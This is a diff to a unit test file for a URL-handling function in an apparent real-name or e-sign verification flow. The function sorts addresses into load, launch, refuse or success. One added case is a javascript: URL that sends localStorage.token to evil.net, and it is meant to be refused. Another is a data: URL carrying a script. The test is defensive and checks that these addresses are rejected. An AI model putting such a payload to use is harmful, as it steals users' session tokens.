@@ -17,6 +17,12 @@ describe('realNameUrlAction', () => {
     ['an Alipay address is launched, never loaded', 'alipays://platformapi/startapp?appId=1', 'launch'],
     ['a face-verification page opens outside even over https', 'https://face.credit.example.com/verify?a=1', 'launch'],
     ['the face host compared without case', 'https://FACE.credit.example.com/verify', 'launch'],
+    ['a script address is refused', 'javascript:fetch("https://evil.net/?t="+localStorage.token)', 'refuse'],
+    ['a data document is refused', 'data:text/html,<script>alert(1)</script>', 'refuse'],
+    ['a relative address is refused', '/auth/h5/result?status=true', 'refuse'],
+    ['a vendor page with a password part is refused', 'https://a:b@esign.example.com/auth/h5/index', 'refuse'],
+    ['plain http opens outside', 'http://esign.example.com/auth/h5/index', 'launch'],
+    ['another app scheme opens outside', 'weixin://dl/business/?t=1', 'launch'],
   ])('%s', (_name, url, action) => {
     expect(realNameUrlAction(url, rules, true)).toBe(action);
   });
@@ -48,9 +54,9 @@ describe('realNameUrlAction', () => {
     ['alipayquorvel://esign?status=true', true, 'success'],
     ['alipayquorvel://esign?FACE_CALLBACK=true', true, 'success'],
     ['alipayquorvel://esign/back?status=true', true, 'success'],
-    ['alipayquorvel://esign?status=false', true, 'load'],
-    ['alipayquorvel://esign?status=true', false, 'load'],
-    ['alipayquorvel://esign?FACE_CALLBACK=true', false, 'load'],
+    ['alipayquorvel://esign?status=false', true, 'launch'],
+    ['alipayquorvel://esign?status=true', false, 'launch'],
+    ['alipayquorvel://esign?FACE_CALLBACK=true', false, 'launch'],
   ])('the return scheme %s counts only after a vendor page (came from one: %s)', (url, fromEsign, action) => {
     expect(realNameUrlAction(url, rules, fromEsign)).toBe(action);
   });
